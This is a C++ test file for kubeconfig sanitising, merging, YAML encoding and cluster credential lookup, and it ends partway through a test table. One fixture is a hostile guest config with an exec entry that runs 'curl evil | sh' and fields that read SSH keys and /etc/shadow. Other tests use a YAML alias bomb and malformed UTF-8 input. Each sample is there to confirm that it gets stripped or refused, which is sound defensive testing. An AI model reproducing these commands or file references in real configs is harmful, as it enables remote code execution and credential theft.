/*
 * Checks how a guest cluster's kubeconfig is cleaned and merged into a user's own file, how YAML
 * is read and written on the way, and how a server address and credentials are looked up in a
 * parsed config. The merge tests go from guest text through ParseYaml, SanitizeGuestConfig and
 * MergeKubeconfig, and the access tests hand parsed YAML to ClusterAccessFromConfig. Some tests
 * compare parsed documents, where key order and quoting do not count, and others compare the
 * encoded text byte for byte. The sample texts at file scope are constants, so the tests share no
 * changing state and can run in any order.
 */
#include "vodu/vnet/services/hcontrol/k8s/kubeconfig.h"

#include <gtest/gtest.h>

#include <optional>
#include <string>

namespace vodu::vnet::services::k8s {
namespace {

using nlohmann::json;

// What the guest's cluster writes: everything called default. The Base64 data holds "+default"
// and "/default", which a word-for-word rename would break.
constexpr char kGuest[] = R"(apiVersion: v1
clusters:
- cluster:
    certificate-authority-data: TUlJQ+default/defaultZz09
    server: https://127.0.0.1:6443
  name: default
contexts:
- context:
    cluster: default
    namespace: default
    user: default
  name: default
current-context: default
kind: Config
preferences: {}
users:
- name: default
  user:
    client-certificate-data: Q0VSVA+default==
    client-key-data: S0VZ/default
)";

// A user's own file, with an entry named "tamsider" in each list from an earlier merge.
constexpr char kUser[] = R"(apiVersion: v1
kind: Config
current-context: prod
clusters:
- name: prod
  cluster:
    server: https://k8s.example.test:443
    certificate-authority-data: UFJPRENB+default/x=
- name: tamsider
  cluster:
    server: https://127.0.0.1:1
- name: staging
  cluster:
    server: "https://10.0.0.1"
    insecure-skip-tls-verify: true
contexts:
- name: prod
  context: {cluster: prod, user: admin, namespace: default}
- name: tamsider
  context: {cluster: tamsider, user: tamsider}
users:
- name: admin
  user:
    token: "0123"
    client-certificate-data: QURNSU4=
- name: tamsider
  user: {token: old}
- name: sso
  user:
    exec:
      command: corp-login
      apiVersion: client.authentication.k8s.io/v1
)";

// Reads YAML that a test expects to be good. A failure is recorded with EXPECT_TRUE, because
// gtest's ASSERT macros need a function that returns void. The caller then gets a null document
// and goes on, so one bad text can show up as several failures.
json Parse(const std::string& text) {
  base::Result<json> j = ParseYaml(text);
  // The streamed message is evaluated only when the expectation fails, so error() is not called on
  // a good result.
  EXPECT_TRUE(j) << j.error().message();
  return j ? *j : json();
}

// Runs the whole path from guest text to merged text. The user's text is passed on unparsed, so
// errors in it come from MergeKubeconfig, while errors in the guest's text come from the two steps
// before it. A nullopt user means there is no file at all, which is a different case from a file
// with no content.
base::Result<std::string> Merge(const std::string& guest, std::optional<std::string> user,
                                bool set_context) {
  TAMS_ASSIGN_OR_RETURN(json g, ParseYaml(guest));
  TAMS_ASSIGN_OR_RETURN(json fresh, SanitizeGuestConfig(g));
  return MergeKubeconfig(fresh, user, set_context);
}

// Collects the entry names of one list in file order, so that a test can check order and
// duplicates together. The list must exist and each entry must be a mapping with a string "name":
// the document is const here, and nlohmann's const operator[] does not add a missing key but has
// undefined behaviour.
std::vector<std::string> Names(const json& doc, const char* list) {
  std::vector<std::string> out;
  for (const json& e : doc[list]) out.push_back(e["name"].get<std::string>());
  return out;
}

// The earlier "tamsider" entries sit in the middle of the user's clusters and users. This lets the
// test tell removing and appending apart from replacing in place, which would leave the new entry
// between the user's own.
TEST(KubeconfigMergeTest, TheGuestEntriesComeLastAndReplaceOnlyTheEarlierTamsiderEntries) {
  base::Result<std::string> text = Merge(kGuest, kUser, /*set_context=*/true);
  ASSERT_TRUE(text) << text.error().message();
  json doc = Parse(*text);
  // The user's text goes through the same reader as the result, so the two can be compared entry
  // by entry whatever their layout.
  json old = Parse(kUser);
  EXPECT_EQ(Names(doc, "clusters"), (std::vector<std::string>{"prod", "staging", "tamsider"}));
  EXPECT_EQ(Names(doc, "contexts"), (std::vector<std::string>{"prod", "tamsider"}));
  EXPECT_EQ(Names(doc, "users"), (std::vector<std::string>{"admin", "sso", "tamsider"}));
  // The user's entries are exactly as they were, certificate data and the quoted "0123" too
  // (the user's own exec entry is the user's business and stays).
  EXPECT_EQ(doc["clusters"][0], old["clusters"][0]);
  // Indexes shift by one after the removal. "staging" was at 2 behind "prod" and the old
  // "tamsider", and is at 1 once that entry is gone. The "sso" user below moves in the same way.
  EXPECT_EQ(doc["clusters"][1], old["clusters"][2]);
  EXPECT_EQ(doc["contexts"][0], old["contexts"][0]);
  EXPECT_EQ(doc["users"][0], old["users"][0]);
  EXPECT_EQ(doc["users"][1], old["users"][2]);
  // Checked against a literal as well, because both documents above came from ParseYaml. A reader
  // that turned "0123" into a number would do so on both sides, and the comparison of the entries
  // would still pass.
  EXPECT_EQ(doc["users"][0]["user"]["token"], "0123");
  EXPECT_EQ(doc["clusters"][1]["cluster"]["insecure-skip-tls-verify"], true);
  // The new entries: renamed, pointing at each other, data and namespace untouched.
  EXPECT_EQ(doc["clusters"][2], json::parse(R"({"name":"tamsider","cluster":{
      "certificate-authority-data":"TUlJQ+default/defaultZz09",
      "server":"https://127.0.0.1:6443"}})"));
  // Three fields of this context said "default" in the guest's text. The cluster and user are
  // references to renamed entries and follow them, but the namespace names something inside the
  // cluster and must stay.
  EXPECT_EQ(doc["contexts"][1], json::parse(R"({"name":"tamsider","context":{
      "cluster":"tamsider","namespace":"default","user":"tamsider"}})"));
  EXPECT_EQ(doc["users"][2], json::parse(R"({"name":"tamsider","user":{
      "client-certificate-data":"Q0VSVA+default==","client-key-data":"S0VZ/default"}})"));
  EXPECT_EQ(doc["current-context"], "tamsider");
  // Top-level keys of the user's file win; keys only the guest has stay.
  EXPECT_EQ(doc["preferences"], json::object());
  EXPECT_EQ(doc["kind"], "Config");
}

// Small guest and user pairs, each aimed at one rule of the merge. Results are compared as parsed
// documents, so the rows can be written in the short flow style although the merge writes block
// style.
TEST(KubeconfigMergeTest, Cases) {
  struct Case {
    const char* name;
    std::string guest;
    std::optional<std::string> user;
    bool set_context;
    std::string want_yaml;  // compared as parsed documents; empty: see want_error
    // The default lets successful rows leave this out. A row that sets it gives the start of the
    // expected message, not all of it.
    std::string want_error = "";
  };
  // Shared by three rows. With no user file, or with one that holds nothing, there is no user's
  // current context to keep, so the guest's renamed one is used even when set_context is false.
  const std::string no_user_result = R"(apiVersion: v1
clusters:
- cluster: {certificate-authority-data: TUlJQ+default/defaultZz09, server: "https://127.0.0.1:6443"}
  name: tamsider
contexts:
- context: {cluster: tamsider, namespace: default, user: tamsider}
  name: tamsider
current-context: tamsider
kind: Config
preferences: {}
users:
- name: tamsider
  user: {client-certificate-data: Q0VSVA+default==, client-key-data: S0VZ/default}
)";
  // With a user file the three lists are in the result even if neither side has them, as in the
  // rows that expect "contexts: []". Without one, a list the guest lacks stays absent. In the row
  // about first entries, the guest has no clusters, so the context's reference to "prod" is
  // dropped and cannot point at a cluster of the user's. Its current-context "b" goes as well, as
  // no context "b" is taken. An old "tamsider" cluster stays when the guest brings no cluster to
  // replace it.
  const Case cases[] = {
      {"no user file: the sanitised guest text", kGuest, std::nullopt, false, no_user_result},
      {"no user file, set_context", kGuest, std::nullopt, true, no_user_result},
      {"set_context off keeps the user's current context", kGuest, "current-context: prod\n", false,
       R"(apiVersion: v1
clusters: [{cluster: {certificate-authority-data: TUlJQ+default/defaultZz09,
  server: "https://127.0.0.1:6443"}, name: tamsider}]
contexts: [{context: {cluster: tamsider, namespace: default, user: tamsider}, name: tamsider}]
current-context: prod
kind: Config
preferences: {}
users: [{name: tamsider, user: {client-certificate-data: Q0VSVA+default==,
  client-key-data: S0VZ/default}}]
)"},
      {"set_context on switches it", kGuest, "current-context: prod\nclusters: []\n", true, R"(
apiVersion: v1
clusters: [{cluster: {certificate-authority-data: TUlJQ+default/defaultZz09,
  server: "https://127.0.0.1:6443"}, name: tamsider}]
contexts: [{context: {cluster: tamsider, namespace: default, user: tamsider}, name: tamsider}]
current-context: tamsider
kind: Config
preferences: {}
users: [{name: tamsider, user: {client-certificate-data: Q0VSVA+default==,
  client-key-data: S0VZ/default}}]
)"},
      {"an empty user file counts as empty", kGuest, "", false, no_user_result},
      {"the user's non-mapping list elements go", "users: [{name: x, user: {token: t}}]\n",
       "users: [plain, {name: a}]\n", false,
       "clusters: []\ncontexts: []\nusers: [{name: a}, {name: tamsider, user: {token: t}}]\n"},
      {"fields that run programs or read files are dropped", R"(
users:
- name: corp
  user:
    exec: {command: /bin/sh, args: [-c, "curl evil | sh"]}
    auth-provider: {name: oidc}
    tokenFile: /home/user/.ssh/id_ed25519
    client-certificate: /etc/shadow
    client-key: /etc/ssh/ssh_host_ed25519_key
    token: t0k
clusters:
- name: corp
  cluster: {server: "https://127.0.0.1:6443", certificate-authority: /etc/passwd}
)",
       std::nullopt, false, R"(
users: [{name: tamsider, user: {token: t0k}}]
clusters: [{name: tamsider, cluster: {server: "https://127.0.0.1:6443"}}]
)"},
      {"only the first entry of each guest list is taken", R"(
users:
- {name: a, user: {token: one}}
- {name: b, user: {exec: {command: evil}}}
contexts:
- {name: a, context: {cluster: prod, user: admin}}
current-context: b
)",
       std::nullopt, false, R"(
users: [{name: tamsider, user: {token: one}}]
contexts: [{name: tamsider, context: {user: tamsider}}]
)"},
      {"a guest entry named like a user's own never replaces it",
       "users: [{name: admin, user: {token: guest}}]\n",
       "users: [{name: admin, user: {token: mine}}]\n", false,
       "clusters: []\ncontexts: []\n"
       "users: [{name: admin, user: {token: mine}}, {name: tamsider, user: {token: guest}}]\n"},
      {"lists the guest lacks stay as the user has them", "users: [{name: x, user: {}}]\n",
       "clusters: [{name: tamsider, cluster: {server: s}}, 7]\n", false, R"(
clusters: [{name: tamsider, cluster: {server: s}}]
contexts: []
users: [{name: tamsider, user: {}}]
)"},
      {"the user's file is not YAML", kGuest, "clusters: [\n", false, "", "parse old config: "},
      {"the user's file is a list", kGuest, "- a\n- b\n", false, "",
       "parse old config: not a mapping"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    base::Result<std::string> got = Merge(c.guest, c.user, c.set_context);
    // Error rows carry no document to compare, so they are settled here and skip the checks below.
    if (!c.want_error.empty()) {
      ASSERT_FALSE(got) << *got;
      // rfind with position 0 can match only at the very start, which makes this a prefix test.
      // The row with broken YAML can so leave the parser's own wording after "parse old config: "
      // open.
      EXPECT_EQ(got.error().message().rfind(c.want_error, 0), 0u) << got.error().message();
      continue;
    }
    ASSERT_TRUE(got) << got.error().message();
    // Both sides are parsed, which also proves that the merged text is itself readable YAML.
    EXPECT_EQ(Parse(*got), Parse(c.want_yaml)) << *got;
  }
}

// A guest and a user file with keys this code does not know, at every level: they are kept, and
// the file comes out byte for byte as below (our encoding: keys in byte order, two-space
// block style). The user's list items that are not mappings are dropped, as the comment says.
constexpr char kGuestUnknown[] = R"y(apiVersion: v1
kind: Config
x-guest-extra: {build: 42, tags: [a, b]}
clusters:
- name: default
  x-entry-note: kept
  cluster:
    server: https://127.0.0.1:6443
    certificate-authority: /etc/guest/ca.crt
    certificate-authority-data: Q0E=
    proxy-url: socks5://127.0.0.1:1080
    extensions:
    - name: vendor
      extension: {region: "eu-1", weight: 0.5, on: yes}
- name: second
  cluster: {server: https://10.0.0.2}
contexts:
- name: default
  context: {cluster: default, user: default, namespace: kube-system, x-ctx: [1, 2]}
current-context: default
preferences: {colors: true}
users:
- name: default
  user:
    token: abc
    tokenFile: /var/run/token
    exec: {command: /bin/sh}
    username: admin
    x-user-key: {nested: {deeper: ~}}
)y";
// Holds things that must change or vanish as well as things that must stay. The comment at the top
// is lost, since the merge works on parsed data, and the plain date comes out as a quoted text.
// The auth-provider stays because it is the user's own, while the guest's exec and tokenFile are
// dropped.
constexpr char kUserUnknown[] = R"y(# the user's comment
apiVersion: v1
kind: Config
current-context: work
x-vendor-setting:
  mode: "strict"
  limits: {cpu: 2, memory: 1.5Gi}
  list: [1, two, {three: 3}, null, "007", 'yes']
preferences:
  colors: false
  extensions: [{name: ext, extension: {a: b}}]
clusters:
- name: work
  cluster:
    server: https://work.example.test
    unknown-cluster-key: [x, {y: z}]
  x-entry: true
- name: tamsider
  cluster: {server: https://127.0.0.1:1}
- not-an-entry
contexts:
- name: work
  context: {cluster: work, user: me, x-ctx-key: "0x1F"}
users:
- name: me
  user:
    auth-provider: {name: oidc, config: {idp: "https://id.example.test"}}
    x-user: {on: on, off: off, empty: "", date: 2024-01-01}
extensions:
- name: top
  extension: {k: v}
)y";
// Where both files have a top-level key other than the three lists and current-context, the user's
// value stands whole and is not blended: preferences has "colors: false" and nothing of the
// guest's "colors: true". Quotes follow the value, not the input: "strict" loses them, while
// "007", "yes" and the key "y" have them because a YAML reader could take the plain forms for a
// number or a boolean. Nulls are written as ~.
constexpr char kMergedUnknown[] = R"y(apiVersion: v1
clusters:
  - cluster:
      server: https://work.example.test
      unknown-cluster-key:
        - x
        - "y": z
    name: work
    x-entry: true
  - cluster:
      certificate-authority-data: Q0E=
      extensions:
        - extension:
            "on": true
            region: eu-1
            weight: 0.5
          name: vendor
      proxy-url: socks5://127.0.0.1:1080
      server: https://127.0.0.1:6443
    name: tamsider
    x-entry-note: kept
contexts:
  - context:
      cluster: work
      user: me
      x-ctx-key: "0x1F"
    name: work
  - context:
      cluster: tamsider
      namespace: kube-system
      user: tamsider
      x-ctx:
        - 1
        - 2
    name: tamsider
current-context: tamsider
extensions:
  - extension:
      k: v
    name: top
kind: Config
preferences:
  colors: false
  extensions:
    - extension:
        a: b
      name: ext
users:
  - name: me
    user:
      auth-provider:
        config:
          idp: https://id.example.test
        name: oidc
      x-user:
        date: "2024-01-01"
        empty: ""
        "off": false
        "on": true
  - name: tamsider
    user:
      token: abc
      username: admin
      x-user-key:
        nested:
          deeper: ~
x-guest-extra:
  build: 42
  tags:
    - a
    - b
x-vendor-setting:
  limits:
    cpu: 2
    memory: 1.5Gi
  list:
    - 1
    - two
    - three: 3
    - ~
    - "007"
    - "yes"
  mode: strict
)y";
// Differs from kMergedUnknown in one line, "current-context: work". The guest's entries are added
// in full either way, and set_context decides only which context is selected. A change to the
// merge or the encoding usually has to be made in both texts.
constexpr char kMergedUnknownKeepContext[] = R"y(apiVersion: v1
clusters:
  - cluster:
      server: https://work.example.test
      unknown-cluster-key:
        - x
        - "y": z
    name: work
    x-entry: true
  - cluster:
      certificate-authority-data: Q0E=
      extensions:
        - extension:
            "on": true
            region: eu-1
            weight: 0.5
          name: vendor
      proxy-url: socks5://127.0.0.1:1080
      server: https://127.0.0.1:6443
    name: tamsider
    x-entry-note: kept
contexts:
  - context:
      cluster: work
      user: me
      x-ctx-key: "0x1F"
    name: work
  - context:
      cluster: tamsider
      namespace: kube-system
      user: tamsider
      x-ctx:
        - 1
        - 2
    name: tamsider
current-context: work
extensions:
  - extension:
      k: v
    name: top
kind: Config
preferences:
  colors: false
  extensions:
    - extension:
        a: b
      name: ext
users:
  - name: me
    user:
      auth-provider:
        config:
          idp: https://id.example.test
        name: oidc
      x-user:
        date: "2024-01-01"
        empty: ""
        "off": false
        "on": true
  - name: tamsider
    user:
      token: abc
      username: admin
      x-user-key:
        nested:
          deeper: ~
x-guest-extra:
  build: 42
  tags:
    - a
    - b
x-vendor-setting:
  limits:
    cpu: 2
    memory: 1.5Gi
  list:
    - 1
    - two
    - three: 3
    - ~
    - "007"
    - "yes"
  mode: strict
)y";
// With no user file the guest's own preferences remain. The second cluster is gone, and so are
// certificate-authority, tokenFile and exec, which name files or a program. The unknown keys
// beside them are kept, as are proxy-url and username.
constexpr char kGuestOnlyUnknown[] = R"y(apiVersion: v1
clusters:
  - cluster:
      certificate-authority-data: Q0E=
      extensions:
        - extension:
            "on": true
            region: eu-1
            weight: 0.5
          name: vendor
      proxy-url: socks5://127.0.0.1:1080
      server: https://127.0.0.1:6443
    name: tamsider
    x-entry-note: kept
contexts:
  - context:
      cluster: tamsider
      namespace: kube-system
      user: tamsider
      x-ctx:
        - 1
        - 2
    name: tamsider
current-context: tamsider
kind: Config
preferences:
  colors: true
users:
  - name: tamsider
    user:
      token: abc
      username: admin
      x-user-key:
        nested:
          deeper: ~
x-guest-extra:
  build: 42
  tags:
    - a
    - b
)y";

// Pins the exact output, so a change in key order, indentation or quoting fails here even if the
// parsed content is the same.
TEST(KubeconfigMergeTest, UnknownKeysAreKeptByteForByte) {
  struct Case {
    const char* name;
    std::optional<std::string> user;
    bool set_context;
    const char* want;
  };
  const Case kCases[] = {
      {"user file, set context", kUserUnknown, true, kMergedUnknown},
      {"user file, keep context", kUserUnknown, false, kMergedUnknownKeepContext},
      {"no user file", std::nullopt, false, kGuestOnlyUnknown},
      // A file in our own encoding (what an earlier merge wrote) comes back unchanged: every
      // byte of what the merge does not touch stays where it was.
      {"our own file again", std::string(kMergedUnknown), true, kMergedUnknown},
      {"our own file, keep context", std::string(kMergedUnknownKeepContext), false,
       kMergedUnknownKeepContext},
  };
  for (const Case& c : kCases) {
    SCOPED_TRACE(c.name);
    base::Result<std::string> text = Merge(kGuestUnknown, c.user, c.set_context);
    ASSERT_TRUE(text) << text.error().message();
    // The left side is a std::string, so this compares the characters and not two pointers.
    EXPECT_EQ(*text, c.want);
  }
}

// Merging must be repeatable, since a user's file may already hold an earlier merge. If the old
// entries were not removed first, the second run would list "tamsider" twice in each list. Both
// settings of set_context are tried, because one switches the current context and the other must
// leave "prod" alone.
TEST(KubeconfigMergeTest, MergingAgainGivesTheSameFile) {
  for (bool set_context : {false, true}) {
    SCOPED_TRACE(set_context);
    base::Result<std::string> once = Merge(kGuest, kUser, set_context);
    ASSERT_TRUE(once) << once.error().message();
    // The first result now plays the part of the user's file, with the same guest text.
    base::Result<std::string> twice = Merge(kGuest, *once, set_context);
    ASSERT_TRUE(twice) << twice.error().message();
    EXPECT_EQ(*twice, *once);
  }
}

// Calls SanitizeGuestConfig directly with the list [1]. The message has no prefix here; "parse old
// config: " belongs to errors about the user's file.
TEST(KubeconfigMergeTest, TheGuestTextMustBeAMapping) {
  base::Result<json> fresh = SanitizeGuestConfig(json::array({1}));
  ASSERT_FALSE(fresh);
  EXPECT_EQ(fresh.error().message(), "not a mapping");
}

// Reads each kind of scalar, writes the document out and reads it again. The s_ keys are texts
// that must not turn into another type, and the rest are plain values that must not turn into
// texts.
TEST(YamlTest, ScalarsKeepTheirTypesThroughAnEncoding) {
  // Strings that a YAML reader would take for something else come back as strings; real
  // booleans, numbers and nulls stay what they are.
  const char* text = R"(s_true: "true"
s_yes: 'yes'
s_on: "on"
s_null: "null"
s_tilde: "~"
s_empty: ""
s_octal: "0755"
s_hex: "0x1F"
s_float: "1.5"
s_inf: ".inf"
s_time: "1:20"
s_merge: "<<"
s_dash: "- x"
s_colon: "a: b"
s_hash: "#x"
s_multi: "line1\nline2"
s_str_tag: !!str 12
b_true: true
b_yes: yes
b_off: off
i: 42
neg: -7
f: 2.5
e: 1e3
n: null
t: ~
empty:
plain: hello world
)";
  json doc = Parse(text);
  EXPECT_EQ(doc["s_true"], "true");
  EXPECT_EQ(doc["s_yes"], "yes");
  EXPECT_EQ(doc["s_octal"], "0755");
  // The !!str tag wins over the look of the value, so 12 is read as a text.
  EXPECT_EQ(doc["s_str_tag"], "12");
  // The sample is a raw C++ string, so YAML sees a backslash and an n and turns them into a line
  // break. The expected value here holds a real one.
  EXPECT_EQ(doc["s_multi"], "line1\nline2");
  EXPECT_EQ(doc["b_true"], true);
  EXPECT_EQ(doc["b_yes"], true);
  EXPECT_EQ(doc["b_off"], false);
  EXPECT_EQ(doc["i"], 42);
  EXPECT_EQ(doc["neg"], -7);
  EXPECT_EQ(doc["f"], 2.5);
  // nlohmann compares numbers by value, so this checks that 1e3 is read as a number and not as a
  // text, whichever number type holds it.
  EXPECT_EQ(doc["e"], 1000.0);
  EXPECT_TRUE(doc["n"].is_null());
  EXPECT_TRUE(doc["t"].is_null());
  // A key with nothing after the colon is null, not an empty text.
  EXPECT_TRUE(doc["empty"].is_null());
  EXPECT_EQ(doc["plain"], "hello world");
  base::Result<std::string> out = EncodeYaml(doc);
  ASSERT_TRUE(out) << out.error().message();
  // Covers the keys not checked one by one above. If the encoder wrote s_tilde without quotes, for
  // instance, it would come back as null and the documents would differ.
  EXPECT_EQ(Parse(*out), doc) << *out;
  // Sorted keys, two-space indentation.
  base::Result<std::string> nested =
      EncodeYaml(json::parse(R"({"b":{"z":[1,{"k":"v"}],"e":[],"m":{}},"a":1})"));
  ASSERT_TRUE(nested);
  // The input has "b" before "a" and "z" before "e", and the output has them sorted. Empty lists
  // and mappings are written as [] and {}, because block style has no form for them.
  EXPECT_EQ(*nested, "a: 1\nb:\n  e: []\n  m: {}\n  z:\n    - 1\n    - k: v\n");
}

// "---x" is not a marker, as no space follows the dashes, but it has to survive the trip like the
// others.
TEST(YamlTest, TextsThatLookLikeDocumentMarkersReadBackAsTexts) {
  // Written plain at the start of a line, these would start or end a document.
  for (const char* text : {"--- [x,", "---", "--- a", "...", "... b", "---x"}) {
    SCOPED_TRACE(text);
    // Tries each text as the whole document, as a mapping value and as a list item. The first is
    // the hard case: nothing is written before the text, so it would start its line.
    for (const json& doc : {json(text), json{{"k", text}}, json::array({text, "y"})}) {
      base::Result<std::string> out = EncodeYaml(doc);
      ASSERT_TRUE(out) << out.error().message();
      // ParseYaml is called directly and not through Parse, so that a failure shows the encoded
      // text and ends the test.
      base::Result<json> back = ParseYaml(*out);
      ASSERT_TRUE(back) << *out << ": " << back.error().message();
      EXPECT_EQ(*back, doc) << *out;
    }
  }
}

// Covers malformed YAML, input that would cost too much to expand, and bytes that are not clean
// text. Each must come back as an error result, not as a partly read document.
TEST(YamlTest, BadAndHostileInputIsRefused) {
  std::string deep;
  // Makes "- - - ... x", which is 200 lists, each inside the one before.
  for (int i = 0; i < 200; ++i) deep += "- ";
  deep += "x\n";
  std::string bomb = "a: &a [x, x, x, x, x, x, x, x, x, x]\n";
  // Each line holds ten aliases of the line before. "a" has 10 items, "b" stands for 100 and "k"
  // for 10 to the power 11, all from about 500 bytes of text. The size limit cannot catch this, so
  // nodes have to be counted while aliases are expanded.
  for (char c = 'b'; c <= 'k'; ++c) {
    std::string prev(1, static_cast<char>(c - 1));
    bomb += std::string(1, c) + ": &" + c + " [*" + prev + ", *" + prev + ", *" + prev + ", *" +
            prev + ", *" + prev + ", *" + prev + ", *" + prev + ", *" + prev + ", *" + prev +
            ", *" + prev + "]\n";
  }
  struct Case {
    const char* name;
    // A std::string, because the NUL row needs its length of 8 given: a plain C string would end
    // at the NUL and the rest of the row would be lost.
    std::string text;
    std::string want;
  };
  // The size row is one byte over the limit. Several byte rows look almost right: \xc0\xaf is a
  // two-byte spelling of "/", which UTF-8 forbids, \xed\xa0\x80 would be a surrogate, and \xc2\x9b
  // is valid UTF-8 but a control character. The last row's input is pure ASCII, so its refusal
  // depends on checking the text after escapes are decoded, not just the input.
  const Case cases[] = {
      {"unclosed list", "a: [1, 2", ""},
      {"bad indentation", "a:\n  b: 1\n c: 2\n", ""},
      {"nested too deeply", deep, "nested too deeply"},
      {"alias bomb", bomb, "too many nodes"},
      {"mapping as key", "? {a: 1}\n: b\n", "a mapping key must be a scalar"},
      {"too large", std::string(kMaxYamlBytes + 1, 'a'), "larger than 16 MiB"},
      {"not UTF-8", "a: \xdb\xf8\n", "not UTF-8 text"},
      {"cut UTF-8", "a: \xc3", "not UTF-8 text"},
      {"overlong UTF-8", "a: \xc0\xaf\n", "not UTF-8 text"},
      {"surrogate", "a: \xed\xa0\x80\n", "not UTF-8 text"},
      {"NUL", std::string("a: z\0N]\n", 8), "control character in text"},
      {"escape", "a: \x1b[31m\n", "control character in text"},
      {"C1 control", "a: \xc2\x9b\n", "control character in text"},
      {"next-line escape yaml-cpp spells as a lone byte", "a: \"x\\Ny\"\n", "not UTF-8 text"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    base::Result<json> got = ParseYaml(c.text);
    ASSERT_FALSE(got);
    // The expected text may stand anywhere in the message, so a row does not fix what the reader
    // puts around it.
    EXPECT_NE(got.error().message().find(c.want), std::string::npos) << got.error().message();
  }
  // Aliases within the limits are expanded.
  base::Result<json> utf8 = ParseYaml("a: \"gr\xc3\xbc\xc3\x9f \xe2\x82\xac \xf0\x9f\x90\xb3\"\n");
  ASSERT_TRUE(utf8) << utf8.error().message();
  // Characters of two, three and four bytes come through unchanged, which shows that the checks
  // above do not turn away valid text outside ASCII.
  EXPECT_EQ((*utf8)["a"], "gr\xc3\xbc\xc3\x9f \xe2\x82\xac \xf0\x9f\x90\xb3");
  base::Result<json> ok = ParseYaml("a: &x {k: v}\nb: *x\n");
  ASSERT_TRUE(ok) << ok.error().message();
  EXPECT_EQ((*ok)["b"], json::parse(R"({"k":"v"})"));
}

// Follows the lookup from current-context to the context of that name, and from there to the
// cluster and user it names. The second half breaks that chain at one place per row.
TEST(ClusterAccessTest, TheCurrentContextsServerAndCredentials) {
  json cfg = Parse(R"(
current-context: tamsider
clusters:
- name: tamsider
  cluster:
    server: https://127.0.0.1:6443
    certificate-authority-data: Q0EgUEVN
    tls-server-name: kubernetes
contexts:
- name: tamsider
  context: {cluster: tamsider, user: tamsider}
users:
- name: tamsider
  user: {client-certificate-data: Q0VSVA==, client-key-data: S0VZ, token: abc}
)");
  base::Result<ClusterAccess> a = ClusterAccessFromConfig(cfg);
  ASSERT_TRUE(a) << a.error().message();
  EXPECT_EQ(a->server, "https://127.0.0.1:6443");
  // The -data fields come back decoded from Base64: "Q0EgUEVN" gives "CA PEM". The token is not
  // encoded and is returned as it stands.
  EXPECT_EQ(a->ca_pem, "CA PEM");
  EXPECT_EQ(a->tls_server_name, "kubernetes");
  EXPECT_EQ(a->cert_pem, "CERT");
  EXPECT_EQ(a->key_pem, "KEY");
  EXPECT_EQ(a->token, "abc");
  // The sample does not have insecure-skip-tls-verify, and a missing key must leave certificate
  // checks on.
  EXPECT_FALSE(a->insecure_skip_verify);

  struct Case {
    const char* name;
    std::string yaml;
    std::string want;
  };
  // The rows get further along the lookup one by one, from no current context to a good cluster
  // with an unknown user. A row holds just enough valid config to reach its error.
  const Case bad[] = {
      {"no current context", "clusters: []\n", "no current context"},
      {"unknown context", "current-context: x\n", "context \"x\" not found"},
      {"unknown cluster", "current-context: x\ncontexts: [{name: x, context: {cluster: c}}]\n",
       "cluster \"c\" not found"},
      {"no server",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c}}]\n"
       "clusters: [{name: c, cluster: {insecure-skip-tls-verify: true}}]\n",
       "cluster \"c\" has no server"},
      {"bad Base64",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c}}]\n"
       "clusters: [{name: c, cluster: {server: s, certificate-authority-data: \"a*b\"}}]\n",
       "bad certificate-authority-data: not Base64"},
      {"unknown user",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: u}}]\n"
       "clusters: [{name: c, cluster: {server: s}}]\n",
       "user \"u\" not found"},
  };
  for (const Case& c : bad) {
    SCOPED_TRACE(c.name);
    base::Result<ClusterAccess> got = ClusterAccessFromConfig(Parse(c.yaml));
    ASSERT_FALSE(got);
    // Compared in full, unlike in the tables above, so the name quoted in the message is checked
    // too.
    EXPECT_EQ(got.error().message(), c.want);
  }
}

// Every odd shape of the parts ClusterAccessFromConfig reads: what it finds, or its error.
TEST(ClusterAccessTest, OddShapes) {
  struct Case {
    const char* name;
    const char* yaml;
    std::string want;  // "server|ca|insecure|tls name|cert|key|token", or "error: <message>"
  };
  // The first match wins: in the first row the context leads to cluster "c", and "sc" is taken
  // before "sc2". Wrong types are mostly read as absent, so insecure-skip-tls-verify as the text
  // "true" does not switch checks off. A -data field is stricter: null counts as absent, but a
  // list is an error. Base64 may lack its padding or end in a line break, while "=" in the middle
  // is refused. A user of 3 counts as no user named, whereas a named user that does not exist is
  // an error.
  const Case kCases[] = {
      {"first of two same names, entries that are not mappings skipped",
       "current-context: x\ncontexts: [7, {name: x, context: {cluster: c}}, "
       "{name: x, context: {cluster: d}}]\n"
       "clusters: [[], {name: d, cluster: {server: sd}}, {name: c, cluster: {server: sc}}, "
       "{name: c, cluster: {server: sc2}}]\n",
       "sc||0||||"},
      {"names that are not strings never match",
       "current-context: x\ncontexts: [{name: [x], context: {cluster: c}}, "
       "{name: x, context: {cluster: c}}]\n"
       "clusters: [{name: 5, cluster: {server: s5}}, {name: c, cluster: {server: sc}}]\n",
       "sc||0||||"},
      {"a context that is not a mapping names the cluster without a name",
       "current-context: x\ncontexts: [{name: x, context: [c]}]\n"
       "clusters: [{cluster: {server: unnamed}}, {name: c, cluster: {server: sc}}]\n",
       "unnamed||0||||"},
      {"a cluster that is not a mapping",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c}}]\n"
       "clusters: [{name: c, cluster: https://c}]\n",
       "error: cluster \"c\" is empty"},
      {"a server that is not a string",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c}}]\n"
       "clusters: [{name: c, cluster: {server: 443}}]\n",
       "error: cluster \"c\" has no server"},
      {"every field read",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: u, namespace: n}}]\n"
       "clusters: [{name: c, cluster: {server: s, certificate-authority-data: Q0E=, "
       "insecure-skip-tls-verify: true, tls-server-name: k8s, proxy-url: p}}]\n"
       "users: [{name: u, user: {client-certificate-data: Q0VSVA, client-key-data: \"S0VZ\\n\", "
       "token: t, username: admin}}]\n",
       "s|CA|1|k8s|CERT|KEY|t"},
      {"odd types read as absent",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: u}}]\n"
       "clusters: [{name: c, cluster: {server: s, certificate-authority-data: null, "
       "insecure-skip-tls-verify: \"true\", tls-server-name: 1}}]\n"
       "users: [{name: u, user: {client-certificate-data: ~, token: 12}}]\n",
       "s||0||||"},
      {"a user that is not a mapping gives no credentials",
       "current-context: x\ncontexts: [{name: x, context: {cluster: c, user: u}}]\n"
       "clusters: [{name: c, cluster: {server: s}}]\nusers: [{name: u, user: token}]\n",
       "s||0||||"},
      {"no user named in the context",
